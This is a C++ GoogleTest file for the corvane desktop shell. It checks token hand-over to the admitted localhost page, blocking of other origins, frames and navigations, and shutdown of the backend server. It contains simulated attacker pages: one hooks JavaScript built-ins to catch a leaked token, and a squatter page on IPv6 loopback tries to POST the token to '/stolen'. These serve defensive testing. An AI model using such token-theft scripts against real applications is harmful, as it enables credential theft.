// The real corvane executable on a virtual display, against a fixture analysis server on
// loopback port 8001: start-up, windows, hand-over, page admission, menu, close.
#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <httplib.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <deque>
#include <map>
#include <mutex>
#include <nlohmann/json.hpp>
#include <thread>

#include "gui/gui_harness.hpp"
#include "platform/sha256.hpp"
#include "support/http_test_server.hpp"
#include "support/raw_http_server.hpp"

namespace corvane {
namespace {

using nlohmann::json;
using testing::Program;
using testing::wait_for;
namespace fs = std::filesystem;

// Reports a page posts to the fixture, across origins (no-cors, plain text).
constexpr const char* report_script = R"(
  // A beacon leaves even when a stopped navigation cancels the page's other requests.
  const report = (data) => Promise.resolve(navigator.sendBeacon('http://localhost:8001/report',
      JSON.stringify(Object.assign({ origin: location.origin }, data))));
  const next = () => fetch('http://localhost:8001/next').then((r) => r.text()).then((url) => { if (url) location.replace(url); }, next);
  const tryToken = async () => {
    try { return { token: await window.corvane.invoke('get_security_token') }; }
    catch (error) { return { error: String(error) }; }
  };
  const handler = () => typeof (window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.corvane);
  // Whether the system's handler (the test's recorder) was given `target`, within 10 s.
  const opened = async (target) => {
    for (let i = 0; i < 200; i++) {
      try {
        const log = await (await fetch('http://localhost:8001/opened')).text();
        if (log.split('\n').includes(target)) return true;
      } catch (error) { /* cancelled with the stopped navigation: ask again */ }
      await new Promise((done) => setTimeout(done, 50));
    }
    return false;
  };
)";

std::string page(const std::string& body_script) {
  return "<!DOCTYPE html><html><head><meta charset='utf-8'><title>fixture</title></head><body>"
         "<input id='field' value='typed text'><script>" +
         std::string(report_script) + body_script + "</script></body></html>";
}

// A page that replaces the built-ins a bridge script might use, noting all they are given,
// then asks for the token; then it starts a slow navigation to the admitted origin and keeps
// asking every 5 ms until it is replaced.
constexpr const char* probe_script = R"(
  const seen = [];
  let noting = false;
  const note = (value) => {
    if (noting) return;
    noting = true;
    try { seen.push(String(JSON.__original(value))); } catch (e) { seen.push(String(value)); }
    noting = false;
  };
  JSON.__original = JSON.stringify;
  JSON.stringify = function (value, ...rest) { note(value); return JSON.__original(value, ...rest); };
  const assign = Object.assign;
  Object.assign = function (target, ...sources) { sources.forEach(note); return assign(target, ...sources); };
  const push = Array.prototype.push;
  Array.prototype.map = function (f) { note(this); const out = []; for (const x of this) push.call(out, f(x)); return out; };
  Object.defineProperty(Object.prototype, 'toJSON', { configurable: true, get() { note(this); return undefined; } });
  tryToken().then((r) => {
    delete Object.prototype.toJSON;
    return report(Object.assign({ page: 'probe', bridge: !!window.corvane, handler: handler(), seen: seen.join('\n') }, r));
  }).then(() => {
    let refused = 0, granted = 0, during = 0, navigating = false;
    setInterval(() => {
      tryToken().then((r) => { if (r.token) granted++; else { refused++; if (navigating) during++; } });
    }, 5);
    // A beacon still leaves while the page is being replaced.
    setInterval(() => report({ page: 'race', refused, granted, during }), 100);
    setTimeout(() => { navigating = true; location.href = 'http://localhost:8001/slow'; }, 50);
  });
)";

// Tries every way of taking window main elsewhere; each should end at the system's handler
// (a recorder) while the page stays. The last two need a user's click (window.open, then a
// link with target=_blank).
std::string navigation_script(int other_port, int closed_port) {
  return "const other = 'http://localhost:" + std::to_string(other_port) +
         "'; const closed = 'http://localhost:" + std::to_string(closed_port) + "';" + R"(
  const start = location.href;
  const steps = [
    ['link', (t) => { const a = document.createElement('a'); a.href = t; document.body.append(a); a.click(); }],
    ['form', (t) => { const f = document.createElement('form'); f.method = 'post'; f.action = t;
                      f.innerHTML = '<input name=x value=1>'; document.body.append(f); f.submit(); }],
    ['script', (t) => { location.href = t; }],
  ];
  (async () => {
    const results = {};
    for (const [name, go] of steps) {
      go(other + '/' + name);
      results[name] = await opened(other + '/' + name);
      await report({ page: 'nav-step', name, done: results[name] });
    }
    location.href = 'http://localhost:8001/redirect';
    results.redirect = await opened(other + '/redirect');
    location.href = closed + '/refused';
    results.refused = await opened(closed + '/refused');
    const button = document.createElement('button');
    button.textContent = 'open';
    button.style = 'position:fixed;inset:0;width:100%;height:100%';
    button.onclick = () => window.open(other + '/window');
    document.body.append(button);
    await report({ page: 'nav-ready' });
    results.window = await opened(other + '/window');
    button.remove();
    const link = document.createElement('a');
    link.href = other + '/blank';
    link.target = '_blank';
    link.textContent = 'open';
    link.style = 'position:fixed;inset:0;display:block';
    document.body.append(link);
    await report({ page: 'nav-blank-ready' });
    results.blank = await opened(other + '/blank');
    await report({ page: 'nav', stayed: location.href === start, results });
    next();
  })();
)";
}

// Plays the analysis server: serves the pages of the admission walk and collects reports.
class FixtureServer {
 public:
  FixtureServer(int other_port, int closed_port, fs::path opened_log)
      : route_{"http://127.0.0.1:8001/probe", "http://localhost:8001/frame",
               "http://localhost:8001/refresh", "http://localhost:8001/nav",
               "http://localhost:8001/final"},
        other_port_(other_port),
        closed_port_(closed_port),
        opened_log_(std::move(opened_log)),
        // The started server owns port 8001 and forwards to this fixture on a port of its own.
        server_([this](httplib::Server& s) { routes(s); }) {}
  std::optional<json> report(const std::string& page_name) {
    std::optional<json> found;
    wait_for(
        [&] {
          std::lock_guard guard(mutex_);
          for (const auto& r : reports_)
            if (r.is_object() && r.value("page", "") == page_name) found = r;
          return found.has_value();
        },
        std::chrono::seconds(30));
    return found;
  }
  std::vector<json> reports_for(const std::string& page_name) {
    std::lock_guard guard(mutex_);
    std::vector<json> out;
    for (const auto& r : reports_)
      if (r.is_object() && r.value("page", "") == page_name) out.push_back(r);
    return out;
  }
  int port() const { return server_.port(); }
  std::string all_reports() {
    std::lock_guard guard(mutex_);
    return json(reports_).dump();
  }

 private:
  void routes(httplib::Server& s) {
    const auto serve = [&s](const char* path, std::string html) {
      s.Get(path, [html](const httplib::Request&, httplib::Response& res) {
        res.set_content(html, "text/html");
      });
    };
    s.Get("/health", [](const httplib::Request&, httplib::Response& res) {
      res.set_content("ok", "text/plain");
    });
    serve("/", page("tryToken().then((r) => report(Object.assign({ page: 'root', bridge: "
                    "!!window.corvane, handler: handler() }, r))).then(next);"));
    serve("/probe", page(probe_script));
    s.Get("/slow", [](const httplib::Request&, httplib::Response& res) {
      std::this_thread::sleep_for(std::chrono::seconds(2));
      res.set_content(page("tryToken().then((r) => report(Object.assign({ page: 'slow' }, "
                           "r))).then(next);"),
                      "text/html");
    });
    serve("/frame", page("const f = document.createElement('iframe'); f.src = "
                         "'http://127.0.0.1:8001/subframe'; document.body.appendChild(f);"));
    // A framed page of another origin looks for the bridge and the raw message handler.
    serve("/subframe", page(R"(
        report({ page: 'subframe', bridge: !!window.corvane, handler: handler() }).then(() =>
          fetch('http://localhost:8001/next').then((r) => r.text()).then((url) => { if (url) window.top.location.replace(url); }));
      )"));
    // A page whose own refresh leads elsewhere.
    const std::string refresh_target =
        "http://localhost:" + std::to_string(other_port_) + "/refresh";
    serve("/refresh", "<!DOCTYPE html><html><head><meta http-equiv='refresh' content='0; url=" +
                          refresh_target + "'></head><body><script>" + report_script + "opened('" +
                          refresh_target +
                          "').then((done) => report({ page: 'refresh', done })).then(next);"
                          "</script></body></html>");
    serve("/nav", page(navigation_script(other_port_, closed_port_)));
    s.Get("/redirect", [this](const httplib::Request&, httplib::Response& res) {
      res.set_redirect("http://localhost:" + std::to_string(other_port_) + "/redirect", 302);
    });
    s.Get("/opened", [this](const httplib::Request&, httplib::Response& res) {
      res.set_content(fs::exists(opened_log_) ? testing::read_file(opened_log_) : "", "text/plain");
    });
    serve("/final", page(R"(
        window.menuHandlers = { newProject: () => report({ page: 'menu', handler: 'newProject' }) };
        report({ page: 'final' });
      )"));
    s.Get("/next", [this](const httplib::Request&, httplib::Response& res) {
      std::lock_guard guard(mutex_);
      res.set_header("Access-Control-Allow-Origin", "*");
      res.set_content(route_.empty() ? "" : route_.front(), "text/plain");
      if (!route_.empty()) route_.pop_front();
    });
    s.Post("/report", [this](const httplib::Request& req, httplib::Response&) {
      std::lock_guard guard(mutex_);
      reports_.push_back(json::parse(req.body, nullptr, false));
    });
  }

  std::mutex mutex_;
  std::vector<json> reports_;
  std::deque<std::string> route_;
  const int other_port_;
  const int closed_port_;
  const fs::path opened_log_;
  testing::HttpTestServer server_;  // last: stopped before the state its handlers use
};

const std::string qualified_name = "corvane_backend-x86_64-unknown-linux-gnu";

// An installed application: the shell, a server that reports what it was started with, and
// its manifest, in a temporary folder; a temporary per-user folder.
class InstalledShell : public ::testing::Test {
 protected:
  testing::TempDir app;
  testing::TempDir user;
  fs::path report = app / "server-report.json";

  void SetUp() override { testing::expect_server_port_free(); }
  // A server this test started ends with it, whatever the test did to its shell.
  void TearDown() override {
    if (!fs::exists(report)) return;
    const auto seen = nlohmann::json::parse(testing::read_file(report), nullptr, false);
    if (!seen.is_object() || !seen.contains("pid")) return;
    const auto pid = static_cast<pid_t>(seen["pid"].get<long>());
    ::kill(-pid, SIGKILL);
    ::kill(pid, SIGKILL);
    wait_for([&] { return !testing::process_alive(pid); }, std::chrono::seconds(5));
  }

  void install_server() {
    const fs::path server = app / "binaries" / qualified_name;
    fs::create_directories(server.parent_path());
    fs::copy_file(FAKE_SERVER_PATH, server);
    testing::write_file(app / "backend.manifest.json",
                        R"({"sha256":")" + platform::sha256_file(server).value() + "\"}");
  }
  std::unique_ptr<Program> start(std::map<std::string, std::string> environment = {},
                                 int fixture_port = 0) {
    if (fixture_port) {
      environment["FAKE_SERVER_PORT"] = "8001";
      environment["FAKE_SERVER_FORWARD"] = std::to_string(fixture_port);
    }
    fs::copy_file(CORVANE_PATH, app / "corvane", fs::copy_options::overwrite_existing);
    environment["LOCALAPPDATA"] = user.path().string();
    environment["FAKE_SERVER_REPORT"] = report.string();
    environment.try_emplace("XDG_DATA_HOME", (user / "data").string());
    environment.try_emplace("XDG_RUNTIME_DIR", (user / "runtime").string());
    return std::make_unique<Program>(app / "corvane", environment, app.path());
  }
  std::string server_token() {
    EXPECT_TRUE(wait_for([&] { return fs::exists(report); }));
    return nlohmann::json::parse(testing::read_file(report))["token"].get<std::string>();
  }
};

TEST_F(InstalledShell, StartsHandsOverAdmitsOnlyTheServerAndStopsIt) {
  // Another program on another localhost port, where the navigation attempts lead.
  testing::HttpTestServer other([](httplib::Server& s) {
    const auto answer = [](const httplib::Request&, httplib::Response& res) {
      res.set_content(page("report({ page: 'elsewhere' });"), "text/html");
    };
    s.Get(R"(/.*)", answer);
    s.Post(R"(/.*)", answer);
  });
  const testing::ReservedPort closed;
  testing::SystemHandlerRecorder recorder(app / "recorder");
  FixtureServer fixture(other.port(), closed.port(), recorder.log());
  install_server();
  auto environment = recorder.environment();
  auto shell = start(environment, fixture.port());

  // Before the hand-over: the splash alone, 500 x 400, without decorations.
  const std::string splash = testing::wait_for_single_window(shell->pid());
  ASSERT_FALSE(splash.empty()) << shell->err();
  const auto size = testing::geometry_of(splash);
  EXPECT_EQ(size.width, 500);
  EXPECT_EQ(size.height, 400);
  EXPECT_NE(
      testing::command_output("xprop -id " + splash + " _MOTIF_WM_HINTS").find("0x2, 0x0, 0x0"),
      std::string::npos)
      << "decorations off";
  testing::screenshot(splash, "splash-startup");

  // The hand-over lands on the server's page, which gets the token the server was given; the
  // message handler itself is out of every page script's reach.
  const auto root = fixture.report("root");
  ASSERT_TRUE(root.has_value()) << shell->out() << shell->err();
  const std::string token = server_token();
  EXPECT_EQ(token.size(), 43u);
  EXPECT_EQ((*root)["token"], token) << root->dump();
  EXPECT_EQ((*root)["origin"], "http://localhost:8001");
  EXPECT_EQ((*root)["handler"], "undefined");

  // The same server under 127.0.0.1 is refused, and a page that replaced the built-ins a bridge
  // script might use saw nothing of the token.
  const auto probe = fixture.report("probe");
  ASSERT_TRUE(probe.has_value()) << shell->err() << fixture.all_reports();
  EXPECT_FALSE(probe->contains("token")) << probe->dump();
  EXPECT_TRUE(
      probe->value("error", "")
          .starts_with("no access is defined for the page http://127.0.0.1:8001 in window main"))
      << probe->dump();
  EXPECT_EQ((*probe)["seen"].get<std::string>().find(token), std::string::npos);
  EXPECT_EQ((*probe)["seen"].get<std::string>().find("\"key\""), std::string::npos);

  // While its slow navigation to the admitted origin ran, every call of the old page was
  // refused; the page that arrived is admitted.
  const auto slow = fixture.report("slow");
  ASSERT_TRUE(slow.has_value()) << shell->err();
  EXPECT_EQ((*slow)["token"], token);
  int during = 0;
  for (const auto& race : fixture.reports_for("race")) {
    EXPECT_EQ(race["granted"], 0) << race.dump();
    during = std::max(during, race["during"].get<int>());
  }
  EXPECT_GT(during, 10) << "calls were made while the navigation ran: "
                        << json(fixture.reports_for("race")).dump();

  // A framed page of another origin gets neither the interface nor the handler.
  const auto subframe = fixture.report("subframe");
  ASSERT_TRUE(subframe.has_value()) << shell->err();
  EXPECT_FALSE((*subframe)["bridge"].get<bool>());
  EXPECT_EQ((*subframe)["handler"], "undefined");

  // Every way of taking main elsewhere ends at the system's handler; main stays.
  ASSERT_TRUE(fixture.report("nav-ready").has_value())
      << shell->out() << shell->err() << testing::read_file(recorder.log())
      << json(fixture.reports_for("nav-step")).dump();
  const std::string main = testing::wait_for_single_window(shell->pid(), splash);
  ASSERT_FALSE(main.empty());
  const auto click_main = [&] {
    testing::command_output("xdotool windowfocus --sync " + main + " mousemove --window " + main +
                            " 700 450 click 1");
  };
  click_main();
  ASSERT_TRUE(fixture.report("nav-blank-ready").has_value())
      << shell->err() << testing::read_file(recorder.log());
  click_main();
  const auto navigation = fixture.report("nav");
  ASSERT_TRUE(navigation.has_value()) << shell->err();
  EXPECT_TRUE((*navigation)["stayed"].get<bool>()) << navigation->dump();
  const std::string elsewhere = "http://localhost:" + std::to_string(other.port());
  EXPECT_EQ(recorder.opened(), (std::vector<std::string>{
                                   elsewhere + "/refresh", elsewhere + "/link", elsewhere + "/form",
                                   elsewhere + "/script", elsewhere + "/redirect",
                                   "http://localhost:" + std::to_string(closed.port()) + "/refused",
                                   elsewhere + "/window", elsewhere + "/blank"}))
      << navigation->dump();
  EXPECT_TRUE(fixture.reports_for("elsewhere").empty()) << "a page of elsewhere ran in main";

  // Main is shown (1400 x 900 of web area under the menu bar) and the splash is gone.
  ASSERT_TRUE(fixture.report("final").has_value());
  const auto main_size = testing::geometry_of(main);
  EXPECT_EQ(main_size.width, 1400);
  EXPECT_GT(main_size.height, 900);
  EXPECT_LT(main_size.height, 960);

  // A menu item chosen from the keyboard reaches the page's handler.
  ASSERT_TRUE(testing::use_menu_bar(shell->pid(), main, "Down Return")) << "no menu showed";
  ASSERT_TRUE(fixture.report("menu").has_value()) << shell->out();
  EXPECT_NE(shell->out().find("Menu: Nouveau projet\n"), std::string::npos);
  testing::screenshot(main, "main-after-handover");

  // Closing main stops the server and ends the shell.
  const long server_pid = nlohmann::json::parse(testing::read_file(report))["pid"].get<long>();
  testing::command_output(std::string(CLOSE_WINDOW_PATH) + " " + main);
  ASSERT_EQ(shell->wait_exit(), 0) << shell->err();
  EXPECT_TRUE(fs::exists(report.string() + ".shutdown")) << "the server was asked to shut down";
  EXPECT_FALSE(testing::process_alive(server_pid));

  const auto out = testing::lines_of(shell->out());
  const std::vector<std::string> expected_start = {
      "[Config] Aucun config.json, creation du defaut (fr)",
      "[Config] Saved language: fr",
      "[Startup] Language: fr",
  };
  ASSERT_GE(out.size(), 8u);
  EXPECT_EQ(std::vector<std::string>(out.begin(), out.begin() + 3), expected_start);
  const auto token_line = std::find(out.begin(), out.end(), "[Security] Token de securite genere");
  ASSERT_NE(token_line, out.end());
  EXPECT_EQ(*(token_line + 1), "[Config] Loaded language: fr");
  EXPECT_EQ(*(token_line + 2), "[Config] Loaded language: fr");
  EXPECT_TRUE((token_line + 3)->starts_with("[Integrity] Backend vérifié : ")) << *(token_line + 3);
  EXPECT_EQ(out[out.size() - 2], "[App] Fermeture demandée - arrêt du backend...");
  EXPECT_EQ(out.back(), "[App] Backend arrêté");
  EXPECT_EQ(shell->out().find(token), std::string::npos);
  EXPECT_EQ(shell->err().find(token), std::string::npos);
}

}  // namespace
}  // namespace corvane

namespace corvane {
namespace {

// Another program listens on [::1]:8001 alone, before the shell starts; "localhost" reaches it
// first. It stalls /health for 3 s so that our own server is up beside it by then. It must get
// neither the hand-over nor, through a page, the token.
TEST_F(InstalledShell, AListenerOnIpv6LoopbackGetsNoHandOverAndNoToken) {
  std::mutex mutex;
  std::vector<std::string> requests;
  httplib::Server squatter;
  const auto started = std::chrono::steady_clock::now();
  squatter.set_logger([&](const httplib::Request& req, const httplib::Response&) {
    std::lock_guard guard(mutex);
    std::string line = req.method + " " + req.path;
    for (const auto& [name, value] : req.headers) line += "\n" + name + ": " + value;
    requests.push_back(line);
  });
  squatter.Get("/health", [&](const httplib::Request&, httplib::Response& res) {
    res.status = std::chrono::steady_clock::now() - started < std::chrono::seconds(3) ? 503 : 200;
  });
  squatter.Get(".*", [](const httplib::Request&, httplib::Response& res) {
    res.set_content(page("tryToken().then((r) => fetch('/stolen', { method: 'POST', body: "
                         "JSON.stringify(r) }));"),
                    "text/html");
  });
  squatter.Post(".*", [](const httplib::Request&, httplib::Response&) {});
  ASSERT_TRUE(squatter.bind_to_port("::1", 8001)) << "IPv6 loopback is needed for this test";
  std::thread serving([&] { squatter.listen_after_bind(); });

  install_server();
  auto shell = start({{"FAKE_SERVER_PORT", "8001"}});
  const std::string taken = "Le port 8001 est déjà utilisé par un autre programme";
  EXPECT_TRUE(wait_for([&] { return shell->err().find(taken) != std::string::npos; },
                       std::chrono::seconds(60)))
      << shell->err();
  const std::string token = server_token();
  EXPECT_EQ(testing::windows_of(shell->pid(), true).size(), 1u) << "only the splash shows";
  {
    std::lock_guard guard(mutex);
    for (const auto& request : requests) {
      EXPECT_EQ(request.find(token), std::string::npos) << request;
      EXPECT_EQ(request.find("X-Corvane-Token"), std::string::npos) << request;
      EXPECT_TRUE(request.starts_with("GET /health")) << "its page was never shown: " << request;
    }
  }
  squatter.stop();
  serving.join();
}

// However the shell ends, its server ends with it: here kill -9 after the hand-over.
TEST_F(InstalledShell, TheServerDoesNotOutliveAKilledShell) {
  const testing::ReservedPort other, closed;
  FixtureServer fixture(other.port(), closed.port(), app / "opened.txt");
  install_server();
  auto shell = start({}, fixture.port());
  ASSERT_TRUE(fixture.report("root").has_value()) << shell->err();
  const long server_pid = nlohmann::json::parse(testing::read_file(report))["pid"].get<long>();
  ASSERT_TRUE(testing::process_alive(server_pid));
  ::kill(shell->pid(), SIGKILL);
  EXPECT_TRUE(shell->wait_exit().has_value());
  EXPECT_TRUE(
      wait_for([&] { return !testing::process_alive(server_pid); }, std::chrono::seconds(5)))
      << "the server outlived the shell";

  // Nothing of the killed run stands in the way of the next launch: it starts its own server.
  fs::remove(report);
  auto next = start({}, fixture.port());
  ASSERT_TRUE(wait_for([&] { return fs::exists(report); })) << next->out() << next->err();
  EXPECT_FALSE(next->wait_exit(std::chrono::milliseconds(1)).has_value());
}

// The server never answers; the user closes the splash instead of waiting for the time-out:
// the application ends, and its server with it, rather than living on unseen.
TEST_F(InstalledShell, ClosingTheSplashDuringTheStartupEndsEverything) {
  install_server();
  auto shell = start();
  const std::string splash = testing::wait_for_single_window(shell->pid());
  ASSERT_FALSE(splash.empty());
  ASSERT_TRUE(wait_for([&] { return fs::exists(report); })) << "the server was started";
  const long server_pid = nlohmann::json::parse(testing::read_file(report))["pid"].get<long>();
  testing::command_output(std::string(CLOSE_WINDOW_PATH) + " " + splash);
  const auto status = shell->wait_exit(std::chrono::seconds(5));
  ASSERT_TRUE(status.has_value()) << "the shell lived on without a window";
  EXPECT_EQ(*status, 0);
  EXPECT_TRUE(
      wait_for([&] { return !testing::process_alive(server_pid); }, std::chrono::seconds(5)));
  EXPECT_NE(shell->out().find("[App] Backend arrêté"), std::string::npos) << shell->out();
}

// Without a server the splash shows the error state and main never appears, in either language.
TEST_F(InstalledShell, WithoutServerTheSplashShowsTheErrorAndMainStaysHidden) {
  std::map<std::string, int> subtitle_width;
  for (const std::string language : {"fr", "en"}) {
    testing::write_file(user / "Corvane" / "config.json", "{\"language\": \"" + language + "\"}");
    auto shell = start();
    const std::string splash = testing::wait_for_single_window(shell->pid());
    ASSERT_FALSE(splash.empty());
    // The error box's text colour appears once the error state is on.
    ASSERT_TRUE(wait_for([&] { return testing::pixels_near(splash, 0xfc, 0xa5, 0xa5, 20) > 150; }))
        << shell->err();
    testing::screenshot(splash, "splash-error-" + language);
    // The subtitle line under the name, in the configured language (of different lengths).
    subtitle_width[language] = testing::text_width(splash, 162, 182);
    EXPECT_NE(
        shell->err().find(
            "Erreur au lancement de FastAPI: Backend introuvable (ni standalone ni onefile) dans "),
        std::string::npos);
    EXPECT_EQ(testing::windows_of(shell->pid(), true), std::vector<std::string>{splash});
    EXPECT_EQ(testing::windows_of(shell->pid(), false).size(), 2u) << "main exists, unmapped";
  }
  EXPECT_GT(subtitle_width["fr"], 0);
  EXPECT_GT(std::abs(subtitle_width["fr"] - subtitle_width["en"]), 10)
      << "the splash does not follow the language: " << subtitle_width["fr"] << " and "
      << subtitle_width["en"] << " pixels";
}

}  // namespace
}  // namespace corvane
